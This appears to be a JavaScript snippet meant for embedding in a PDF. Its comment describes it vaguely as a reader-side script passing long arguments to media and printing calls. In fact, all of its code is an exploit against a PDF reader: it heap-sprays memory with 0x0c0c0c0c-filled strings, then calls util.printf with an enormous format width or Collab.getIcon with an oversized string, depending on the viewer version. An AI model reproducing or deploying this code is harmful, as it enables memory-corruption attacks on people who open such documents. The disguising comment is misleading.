// Reader-side script of a document: long arguments to media and printing calls.
var pad = unescape("%u0c0c%u0c0c");
while (pad.length < 0x10000) pad += pad;
var keep = new Array();
for (var i = 0; i < 200; i++) keep[i] = pad.substr(0, pad.length - 32) + "x";
if (app.viewerVersion >= 8 && app.viewerVersion < 9) {
    util.printf("%45000.45000f", 0);
} else {
    Collab.getIcon("N." + pad);
}
